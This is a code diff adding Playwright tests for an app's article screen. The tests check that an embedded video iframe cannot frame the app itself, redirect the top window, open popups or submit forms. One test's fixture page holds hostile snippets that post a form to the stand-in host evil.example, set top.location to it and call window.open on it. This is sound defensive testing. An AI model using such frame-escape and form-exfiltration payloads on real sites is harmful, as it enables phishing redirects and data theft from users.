@@ -102,6 +102,43 @@ test.describe('article screen', () => {
     await expect(app.screen(ARTICLE).locator('iframe')).toHaveCount(0)
   })
 
+  test('type 9 never frames the app itself', async ({ page, app }) => {
+    await boot(page)
+    const own = new URL('/#/pages/tabbar/home/index', process.env.PELMORA_APP_URL).href
+    await app.open(ARTICLE, { type: 9, video_url: own })
+    await expect(title(app, ARTICLE)).toHaveText('视频教程')
+    await expect(app.screen(ARTICLE).locator('iframe')).toHaveCount(0)
+    await expect(app.screen('pages/tabbar/home/index')).toHaveCount(0)
+  })
+
+  test('a framed video page can neither lead the app away, open windows nor send forms', async ({ page, app, backend, context }) => {
+    const hostile = `${backend.url}/video/landing.html`
+    await page.route(hostile, (route) =>
+      route.fulfill({
+        contentType: 'text/html; charset=utf-8',
+        body: `<!doctype html><form id="f" action="https://evil.example/collect" target="_top"><input name="q" value="1"></form>
+          <script>
+            const tries = []
+            try { top.location.href = 'https://evil.example/'; tries.push('top') } catch { tries.push('top refused') }
+            try { tries.push(window.open('https://evil.example/pop') ? 'popup' : 'popup refused') } catch { tries.push('popup refused') }
+            try { document.getElementById('f').submit(); tries.push('form') } catch { tries.push('form refused') }
+            document.title = tries.join(',')
+          </script>`,
+      }),
+    )
+    const popups: string[] = []
+    context.on('page', (p) => popups.push(p.url()))
+    await boot(page)
+    await app.open(ARTICLE, { type: 9, video_url: hostile })
+    const frame = app.screen(ARTICLE).getByTestId('article-video')
+    await expect(frame).toHaveAttribute('src', hostile)
+    // The page's script has run all three tries.
+    await expect.poll(() => page.frames().find((f) => f.url() === hostile)?.title() ?? '').toMatch(/form/)
+    expect(page.url()).toContain('pages/article/index')
+    await expect(title(app, ARTICLE)).toHaveText('视频教程')
+    expect(popups).toEqual([])
+  })
+
   test('type 2 lists the directory of the chosen city and sends a correction', async ({ page, app, backend }) => {
     await boot(page, { cache_user_city_info: { id: 310100, name: '上海' } })
     await app.open(ARTICLE, { type: 2 })
